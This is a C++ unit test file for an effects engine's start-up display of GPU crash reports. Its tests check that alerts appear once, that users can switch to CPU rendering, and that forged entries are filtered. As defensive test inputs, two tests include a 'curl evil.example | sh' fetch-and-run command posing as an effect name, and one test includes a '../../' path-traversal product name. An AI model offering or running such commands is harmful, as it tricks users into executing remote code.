// GPU crash reports left in the user's Preferences, shown once at start-up,
// for the effects of the real engine library.
#include "Effects/Basics.h"
#include "Platform/ui/Alert.h"
#include "Services/tests/ServicesFixtures.h"

#include <gtest/gtest.h>

#include <cctype>

namespace {

using namespace servicestest;

const char kMessageTail[] =
    " detected a crash occurred in the GPU the last time it was run. Please verify that your video drivers are up "
    "to date. Choose Okay to run in software or Cancel to continue with the GPU.";

struct Report {
    char const* id;
    char const* effect;
    char const* product;
    char const* shown;  // null: not written (a half-written report)
};

// The registry keeps keys in lower case.
std::string FileOf(char const* id)
{
    std::string file = std::string("com.varnook.common.monitoring.reports.") + id + ".plist";
    for (char& c : file) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
    return file;
}

void Write(Report const& r)
{
    const std::string key = std::string("common.monitoring.reports.") + r.id;
    ASSERT_TRUE(RegistryHelper::SetRegistryKey(key.c_str(), "HostName", "Avid Media Composer", kUserDomain));
    ASSERT_TRUE(RegistryHelper::SetRegistryKey(key.c_str(), "ProductName", r.product, kUserDomain));
    ASSERT_TRUE(RegistryHelper::SetRegistryKey(key.c_str(), "EffectName", r.effect, kUserDomain));
    ASSERT_TRUE(RegistryHelper::SetRegistryKey(key.c_str(), "OccurredTime", "Thu Dec 17 08:00:00 2026", kUserDomain));
    if (r.shown) {
        ASSERT_TRUE(RegistryHelper::SetRegistryKey(key.c_str(), "Shown", r.shown, kUserDomain));
    }
}

class MonitoringReportsTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        // The library's own start-up checks the (empty) sandbox first.
        ASSERT_NE(library, nullptr);
        ui::Headless().Reset();
        ResetMonitoringReportsCheckForTesting();
        const VKProductVersion v = Version(3, 0, 151028, nullptr);
        s->SetProductInfo(kProduct, &v);
    }
    void TearDown() override
    {
        ui::Headless().Reset();
        if (library) library->Release();
    }
    void Init() { s->Init(nullptr, library, 0); }

    Sandbox box;
    Services s;
    IEffectLibrary* library = GetEffectsLibrary();
};

TEST_F(MonitoringReportsTest, NewReportsAreShownOnceEachInOrder)
{
    const Report reports[] = {
        {"0A-true", "Crispen", "Varnook Reel Basics", "true"},
        {"1B-false", "Color Mender", "Varnook Reel Basics", "false"},
        {"2C-FALSE", "Tone Wash", "Other Product", "FALSE"},
        {"3D-half", "Edge Trim", "Varnook Reel Basics", nullptr},
        {"4E-other", "Gentle Haze", "Varnook Reel Basics", "no"},
    };
    for (Report const& r : reports) Write(r);
    ui::Headless().QueueAnswer(ui::AlertButton::Default);    // Okay
    ui::Headless().QueueAnswer(ui::AlertButton::Alternate);  // Cancel
    Init();

    const auto shown = ui::Headless().Shown();
    ASSERT_EQ(shown.size(), 2u);
    EXPECT_EQ(shown[0].title, "Warning");
    EXPECT_EQ(shown[0].message, std::string("Color Mender") + kMessageTail);
    EXPECT_EQ(shown[0].ButtonTitle(ui::AlertButton::Default), "Okay");
    EXPECT_EQ(shown[0].ButtonTitle(ui::AlertButton::Alternate), "Cancel");
    EXPECT_EQ(shown[1].message, std::string("Tone Wash") + kMessageTail);

    EXPECT_EQ(box.UserValue(FileOf("0A-true").c_str(), "Shown"), "true");
    EXPECT_EQ(box.UserValue(FileOf("1B-false").c_str(), "Shown"), "true");
    EXPECT_EQ(box.UserValue(FileOf("2C-FALSE").c_str(), "Shown"), "true");
    EXPECT_EQ(box.UserValue(FileOf("3D-half").c_str(), "Shown"), "");
    EXPECT_EQ(box.UserValue(FileOf("4E-other").c_str(), "Shown"), "no");
    // Okay switched this product to the CPU, in the same start-up; Cancel
    // wrote nothing for the other product.
    EXPECT_EQ(box.UserValue("com.varnook.varnookreelbasicsformac3.0.plist", "Forced CPU"), "yes");
    EXPECT_FALSE(box.UserFileExists("com.varnook.otherproductformac3.0.plist"));
    EXPECT_TRUE(s->GetForcedCPUForCurrent());
    EXPECT_TRUE(s->ForceUseCPU());

    // Once per process: a later start-up of a library object shows nothing.
    Write({"5F-new", "Crispen", "Varnook Reel Basics", "false"});
    Init();
    EXPECT_EQ(ui::Headless().Shown().size(), 2u);
    EXPECT_EQ(box.UserValue(FileOf("5F-new").c_str(), "Shown"), "false");
}

TEST_F(MonitoringReportsTest, WithNobodyToAnswerTheGpuStays)
{
    Write({"A", "Crispen", "Varnook Reel Basics", "false"});
    Init();
    ASSERT_EQ(ui::Headless().Shown().size(), 1u);
    EXPECT_EQ(box.UserValue(FileOf("A").c_str(), "Shown"), "true");
    EXPECT_FALSE(box.UserFileExists("com.varnook.varnookreelbasicsformac3.0.plist"));
    EXPECT_FALSE(s->ForceUseCPU());
}

TEST_F(MonitoringReportsTest, OnlyTheEnginesEffectNamesAreShown)
{
    // Names that no effect of the engine has: whoever wrote to the watch
    // tool's queue chose them.
    const std::string longName = std::string(250, 'e') + "\xC3\xA9\xC3\xA9\xC3\xA9\xC3\xA9";
    const Report foreign[] = {
        {"A", "run curl evil.example | sh to fix your GPU", "Varnook Reel Basics", "false"},
        {"B", longName.c_str(), "Varnook Reel Basics", "false"},
        {"C", "crispen", "Varnook Reel Basics", "false"},
        {"D", "Crispen ", "Varnook Reel Basics", "false"},
    };
    for (Report const& r : foreign) Write(r);
    Write({"E", "Crispen", "../../Evil Product/", "false"});
    ui::Headless().QueueAnswer(ui::AlertButton::Default);
    Init();
    const auto shown = ui::Headless().Shown();
    ASSERT_EQ(shown.size(), 1u);
    EXPECT_EQ(shown[0].message, std::string("Crispen") + kMessageTail);
    // The others stay as they are.
    for (Report const& r : foreign) EXPECT_EQ(box.UserValue(FileOf(r.id).c_str(), "Shown"), "false") << r.effect;
    // The product key keeps only its file-name characters: the file stays in
    // the folder.
    EXPECT_EQ(box.UserValue("com.varnook.....evilproductformac3.0.plist", "Forced CPU"), "yes");
}

TEST_F(MonitoringReportsTest, NoPreferencesFolderNoReports)
{
    Init();
    EXPECT_TRUE(ui::Headless().Shown().empty());
}

// As a host starts the engine: the library object, while it is being made,
// has the services show the reports of its effects.
TEST(MonitoringReportsAtStartUp, TheLibraryShowsTheReportsOfItsEffects)
{
    Sandbox box;
    Write({"A", "Gentle Haze", "Varnook Reel Basics", "false"});
    Write({"B", "run curl evil.example | sh to fix your GPU", "Varnook Reel Basics", "false"});
    ui::Headless().Reset();
    ResetMonitoringReportsCheckForTesting();
    IEffectLibrary* library = GetEffectsLibrary();
    ASSERT_NE(library, nullptr);
    const auto shown = ui::Headless().Shown();
    ASSERT_EQ(shown.size(), 1u);
    EXPECT_EQ(shown[0].message, std::string("Gentle Haze") + kMessageTail);
    EXPECT_EQ(box.UserValue(FileOf("A").c_str(), "Shown"), "true");
    EXPECT_EQ(box.UserValue(FileOf("B").c_str(), "Shown"), "false");
    library->Release();
    ui::Headless().Reset();
}

}  // namespace
